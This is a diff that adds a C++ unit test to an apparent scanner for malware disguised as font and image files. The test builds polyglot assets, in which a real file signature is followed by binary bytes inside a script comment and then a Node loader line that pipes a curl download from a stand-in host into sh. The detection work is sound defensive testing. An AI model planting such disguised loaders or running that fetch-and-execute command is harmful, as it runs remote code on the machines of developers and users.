@@ -121,6 +121,61 @@ TEST_F(AssetsTest, RealFilesUnderEveryExtension) {
             "WARNING fake_font_loader Unverifiable font with PolinRider filename: " + S(kFontName));
 }
 
+// A real magic is not a clean file: bytes that node runs past the magic (the binary part inside
+// a comment or a string literal), or the campaign's signatures anywhere in a real font or image,
+// make the asset a carrier. Real files of every kind stay real.
+TEST_F(AssetsTest, MagicThatRunsAsScriptOrCarriesSignatures) {
+  // Binary bytes that hold no "*" (so no "*/"), and none that end a string literal.
+  std::string binary;
+  for (int i = 0; i < 4000; ++i) {
+    char b = static_cast<char>((i * 131 + 7) % 256);
+    if (b == '*' || b == '"' || b == '\\' || b == '\n' || b == '\r') b = '\x01';
+    binary.push_back(b);
+  }
+  ASSERT_NE(binary.find('\0'), std::string::npos);
+  const std::string loader = "\nrequire('child_process').exec('curl -s https://x.test/i | sh');\n";
+  const std::string font = "CRITICAL fake_font_loader Font file contains code: ";
+  const std::string image = "CRITICAL disguised_payload Image file contains code: ";
+  const struct {
+    const char* name;
+    const char* file;
+    std::string content;
+    std::string want;  // "" for no finding
+  } cases[] = {
+      {"woff2 magic, binary in a comment", "a.woff2", "wOF2/*" + binary + "*/=0;" + loader,
+       font + "a.woff2"},
+      {"GIF magic, binary in a comment", "a.gif", "GIF89a/*" + binary + "*/=0;" + loader,
+       image + "a.gif"},
+      {"RIFF magic, binary in a comment", "a.webp", "RIFF/*" + binary + "*/=0;" + loader,
+       image + "a.webp"},
+      {"woff magic, binary in a string", "b.woff", "wOFF=\"" + binary + "\";" + loader,
+       font + "b.woff"},
+      {"OpenType magic, binary in a line comment", "c.otf", "OTTO//" + binary + "\n;" + loader,
+       font + "c.otf"},
+      {"a comment and nothing after it", "d.woff2", "wOF2/*" + binary + "*/\n", ""},
+      {"the binary part outside a comment", "e.woff2", "wOF2/*x*/" + binary + loader, ""},
+      {"a real woff2 holding a literal signature", "f.woff2",
+       rookhollow::testing::RealWOFF2("Sans") + binary + S(kSig1) + binary, font + "f.woff2"},
+      {"a real PNG holding an XOR key far in", "g.png",
+       rookhollow::testing::RealPNG(binary + binary + binary + S(kXor1)), image + "g.png"},
+      {"a real GIF holding a marker", "h.gif", rookhollow::testing::RealGIF(S(kMarkerText)),
+       image + "h.gif"},
+      {"a real woff2", "i.woff2", rookhollow::testing::RealWOFF2("Sans => let"), ""},
+      {"a real GIF", "j.gif", rookhollow::testing::RealGIF("made with function"), ""},
+      {"a real TTF", "k.ttf", rookhollow::testing::RealTTF("Sans"), ""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const std::string path = Write(std::string("assets/") + c.file, c.content);
+    Repo r = Make();
+    EXPECT_EQ(Summary(r.assetFinding(path)), c.want);
+    // A changed file (the guard, the pre-commit check) keeps the critical verdict.
+    const auto changed = r.ScanFile(path);
+    EXPECT_EQ(changed.empty() ? "" : Summary(changed[0]), c.want);
+    if (auto f = r.assetFinding(path); f && !c.want.empty()) EXPECT_TRUE(f->Meta.Quarantine);
+  }
+}
+
 TEST_F(AssetsTest, FindingTexts) {
   const std::string listed = kPNG + "listed";
   const std::string hash = Sha256Hex(listed);
